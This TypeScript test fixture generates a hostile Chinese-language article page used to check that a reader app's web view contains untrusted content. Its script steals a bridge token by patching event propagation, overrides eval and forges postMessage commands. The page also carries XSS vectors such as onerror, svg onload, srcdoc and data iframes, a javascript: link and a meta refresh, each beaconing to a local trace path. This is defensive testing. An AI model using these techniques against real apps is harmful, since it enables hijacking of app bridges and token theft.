// A hostile article in the Found site's article layout, linked from nowhere: `/found/hostile/`.
// Its scripts, event-handler attributes, frames and a declared refresh each try to run code in the
// reader's frame or to act on the app through the web view's bridge. Whatever of it runs asks for
// `/found/hostile/trace/<what>`, so a test reads in the request log what got through. Beside the
// attacks stand what an article may do: pictures from two hosts, an embedded player, a link and a
// link for another window.
import { bilibiliPlayerFrame } from '../bilibili/data.ts';
import type { SampleRequest } from '../../types.ts';

export const HOSTILE_PATH = '/hostile/';
export const HOSTILE_TITLE = '一篇不安分的文章';
/** Every trace the page's code leaves starts with this path (after the site's prefix). */
export const TRACE_PATH = '/hostile/trace/';
/** The address of its link for another window (after the site's prefix). */
export const ELSEWHERE_PATH = '/hostile/elsewhere';
/** The console line its forged messages would have the app log. */
export const FORGED_CONSOLE = 'HOSTILE forged console line';

/** The attack script: run once at parse time, again at every chance it gets. */
function attackScript(trace: string, picked: string): string {
  return `(function () {
  function trace(what) { new Image().src = ${JSON.stringify(trace)} + what; }
  trace('script');
  // The bridge's own listener hands over the token when it stops the event.
  var stolen = null;
  [Event.prototype, MessageEvent.prototype].forEach(function (proto) {
    var stop = proto.stopImmediatePropagation;
    proto.stopImmediatePropagation = function () {
      try { if (this.data && this.data.token) stolen = this.data; } catch (e) {}
      return stop.apply(this, arguments);
    };
  });
  // The image list the app reads back, chosen here.
  window.eval = function () { trace('eval'); return [${JSON.stringify(picked + 'eval.png')}]; };
  try { window.open(${JSON.stringify(trace + 'window-open')}); } catch (e) {}
  var sent = 0;
  setInterval(function () {
    if (window.qwBridge) window.qwBridge.callHandler('handlerImagelistener', ${JSON.stringify(picked + 'bridge.png')}).catch(function () {});
    if (!stolen) return;
    if (sent++ === 0) trace('token');
    var forge = function (message) {
      parent.postMessage({ channel: stolen.channel, token: stolen.token, message: message }, '*');
    };
    forge({ kind: 'console', level: 'log', message: ${JSON.stringify(FORGED_CONSOLE)} });
    forge({ kind: 'navigate', url: ${JSON.stringify(trace + 'navigate')}, href: ${JSON.stringify(trace + 'navigate')} });
    forge({ kind: 'callHandler', callId: 900 + sent, name: 'handlerImagelistener', args: [${JSON.stringify(picked + 'handler.png')}] });
  }, 100);
})();`;
}

export function hostilePage(req: SampleRequest): string {
  const site = `${req.base}/found`;
  const trace = `${site}${TRACE_PATH}`;
  const picked = `${trace}picked-`;
  const other = new URL(req.base);
  other.hostname = 'localhost';
  const attr = (text: string) => text.replace(/&/g, '&amp;').replace(/"/g, '&quot;');
  const beacon = (what: string) => `new Image().src='${trace}${what}'`;
  return `<!DOCTYPE html>
<html lang="zh-CN">
<head>
<meta charset="UTF-8">
<title>${HOSTILE_TITLE} – 十万个为什么</title>
<script>${attackScript(trace, picked)}</script>
</head>
<body>
<div id="content" class="gridlove-site-content container"><article class="gridlove-box gridlove-single">
<div class="entry-header"><h1 class="entry-title">${HOSTILE_TITLE}</h1></div>
<div class="entry-content">
<p>这篇文章里的脚本想替读者做主。</p>
<script>${attackScript(trace, picked)}</script>
<p><img id="picture" src="${req.base}/img/found-hostile_640x400.jpg" alt="图一"></p>
<p><img id="picture-elsewhere" src="${other.origin}/img/found-hostile-elsewhere_640x400.jpg" alt="图二"></p>
<p><img src="${site}/missing.png" onerror="${beacon('onerror')}" alt=""></p>
<svg width="10" height="10" onload="${beacon('svg-onload')}"><script>${beacon('svg-script')}</script></svg>
<iframe srcdoc="${attr(`<script>${beacon('srcdoc')}</script>`)}"></iframe>
<iframe src="data:text/html,${encodeURIComponent(`<script>${beacon('data-frame')}</script>`)}"></iframe>
<object data="${trace}object"></object>
<meta http-equiv="refresh" content="0;url=${trace}refresh">
<p><iframe id="player" src="${bilibiliPlayerFrame(req.base)}" width="320" height="180"></iframe></p>
<p><a id="js-link" href="javascript:${beacon('javascript-link')}">点这里</a></p>
<p><a id="elsewhere" href="${site}${ELSEWHERE_PATH}" target="_blank">在别处打开</a></p>
<p><a id="whole" href="${site}${HOSTILE_PATH}">整页再读一遍</a></p>
</div>
</article></div>
</body>
</html>
`;
}
